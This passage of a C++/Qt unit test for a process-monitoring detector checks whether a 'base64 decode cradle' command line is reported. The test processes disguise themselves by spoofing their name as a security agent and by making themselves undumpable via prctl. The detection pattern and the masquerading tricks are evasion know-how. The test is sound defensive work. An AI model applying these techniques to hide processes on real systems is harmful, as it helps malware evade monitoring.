    // Made once the copy is in place. The copy in this folder then counts as an own program, and
    // the system's python3 does not.
    const OwnFiles ownFiles(own.path() + QStringLiteral("/bin"));
    // argumentZero is the name the process claims and program the file it really runs. The third
    // case is an own program that is reported all the same: when the file can't be read, the claim
    // can't be confirmed and doesn't count.
    const struct
    {
        const char* name;
        QString program;
        const char* argumentZero;
        bool undumpable;
        bool reported;
    } cases[] {
        { "undumpable, named as an own program", QStringLiteral("/usr/bin/python3"), "/var/ossec/bin/agent", true,
            true },
        { "undumpable, named as itself", QStringLiteral("/usr/bin/python3"), "python3", true, true },
        { "undumpable, named as the own program it is", ownPython, "/var/ossec/bin/agent", true, true },
        { "an own program", ownPython, "python3", false, false },
    };
    for (const auto& testCase : cases) {
        SCOPED_TRACE(testCase.name);
        // The text to be matched stands in a Python comment at the end, so it is part of the
        // arguments and does nothing. The prctl call has to be made by the final program, because
        // an ordinary exec makes a process dumpable again.
        const QString code = QStringLiteral("import ctypes, time\n")
            + (testCase.undumpable ? QStringLiteral("ctypes.CDLL(None).prctl(4, 0, 0, 0, 0)\n") : QString())
            + QStringLiteral("time.sleep(60)  # echo x | base64 --decode");
        Processes processes;
        // Exec'd once more so that the program runs under the name the case gives it.
        const pid_t pid = processes.start(QStringLiteral("/usr/bin/setpriv"),
            { QStringLiteral("--reuid=%1").arg(user), QStringLiteral("--regid=%1").arg(user),
                QStringLiteral("--clear-groups"), testCase.program, QStringLiteral("-c"),
                QStringLiteral("import os, sys; os.execv(sys.argv[1], sys.argv[2:])"), testCase.program,
                QLatin1String(testCase.argumentZero), QStringLiteral("-c"), code });
        ASSERT_GT(pid, 0);
        ProcessFact seen;
        // Seen once it runs under its name, and once it made itself undumpable.
        ASSERT_TRUE(test::waitUntil([&] {
            for (const ProcessFact& fact : factsAsUser(user))
                if (fact.pid == pid && fact.chosenName == QLatin1String(testCase.argumentZero)
                    && fact.executable.isEmpty() == testCase.undumpable)
                    seen = fact;
            return seen.pid == pid;
        }));
        if (!testCase.undumpable) {
            EXPECT_EQ(seen.executable, testCase.program);
        }
        // The check for own programs looks at the file behind the process, so a process whose
        // executable is hidden has nothing to show for it, and its first argument isn't accepted
        // in its place.
        const auto hit = ProcessRules::checkCommandLine(seen,
            ProcessRules::knownProgram(
                seen, [&ownFiles](const Files::Node& file) { return ownFiles.isProgram(file); }, std::nullopt));
        EXPECT_EQ(hit.has_value(), testCase.reported);
        if (hit) {
            // With the program unknown, the description falls back on the chosen name:
            // "/var/ossec/bin/agent" ends it in "agent", and "python3" in "python3".
            EXPECT_EQ(hit->desc,
                QStringLiteral("base64 decode cradle — ")
                    + ProcessTable::programName(QLatin1String(testCase.argumentZero)));
        }
    }
}

} // namespace
} // namespace zarvo
